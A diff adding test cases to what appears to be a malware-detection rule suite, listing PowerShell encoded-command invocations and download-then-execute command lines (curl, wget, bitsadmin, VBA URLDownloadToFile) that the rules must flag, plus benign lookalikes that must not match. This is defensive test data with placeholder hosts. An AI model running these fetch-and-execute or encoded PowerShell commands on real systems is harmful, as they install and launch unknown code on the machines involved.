@@ -421,9 +421,40 @@ TEST_F(ShippedRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
       {"decoded in place", "powershell \"IEX([Text.Encoding]::UTF8.GetString("
                            "[Convert]::FromBase64String($p)))\"", {ps}},
       {"flag with a short argument", "powershell -e x", {}},
+      // PowerShell takes any prefix that names -EncodedCommand alone, after "-" or "/", and
+      // its value after tabs or quotes.
+      {"prefix -en", "powershell -en " + b64, {ps}},
+      {"prefix -enco after a tab", "powershell.exe -NoP -W Hidden -enco\t" + b64, {ps}},
+      {"slash switch", "powershell /e " + b64, {ps}},
+      {"slash switch, wide", utf16le("powershell.exe /ENC " + b64), {ps}},
+      {"double-quoted value", "powershell -EncodedCommand \"" + b64 + "\"", {ps}},
+      {"single-quoted value", "pwsh -ec '" + b64 + "'", {ps}},
+      {"other parameters starting with e",
+       "powershell -ExecutionPolicy Bypass -File " + b64 + ".ps1\n"
+       "powershell Get-Content -Encoding Byte " + b64 + "\n",
+       {}},
       {"bits then start", "bitsadmin /transfer j http://x/p.exe p.exe\r\ncmd /c p.exe", {drop}},
       {"curl then chmod", "curl -fsSL http://x/p -o /tmp/p\nchmod +x /tmp/p\n/tmp/p", {drop}},
       {"download alone", "wget http://example.invalid/file", {}},
+      {"curl with an option's value, then the program after &",
+       "curl -o a.exe https://x.example/a.exe & a.exe\r\n", {drop}},
+      {"curl.exe with quoted values, then start",
+       "curl.exe -s --output \"%TEMP%\\a b.exe\" -H \"Accept: */*\" https://x.example/a\r\n"
+       "start \"\" \"%TEMP%\\a b.exe\"\r\n",
+       {drop}},
+      {"wget with an option's value, then the program after &&",
+       "wget -q -O p.scr http://x.example/p && p.scr", {drop}},
+      {"curl then chmod and run on one line",
+       "curl -L -o /tmp/p http://x.example/p && chmod +x /tmp/p && /tmp/p", {drop}},
+      // Python's Makefile fetches config.guess and config.sub this way.
+      {"download marked executable and not run",
+       "update-config:\n\tcurl -sL -o config.guess 'https://x.example/config.guess'\n"
+       "\tchmod +x config.guess config.sub\n\n# Dependencies\n",
+       {}},
+      {"download with an option's value and nothing started",
+       "curl -o page.html https://x.example/ & echo done\n"
+       "curl -L -o tool.exe https://x.example/tool.exe\n",
+       {}},
       {"VBA download then ShellExecute",
        "Private Declare Function URLDownloadToFile Lib \"urlmon\" (ByVal p As Long) As Long\r\n"
        "URLDownloadToFile 0, \"http://x/p.exe\", \"p.exe\", 0, 0\r\n"
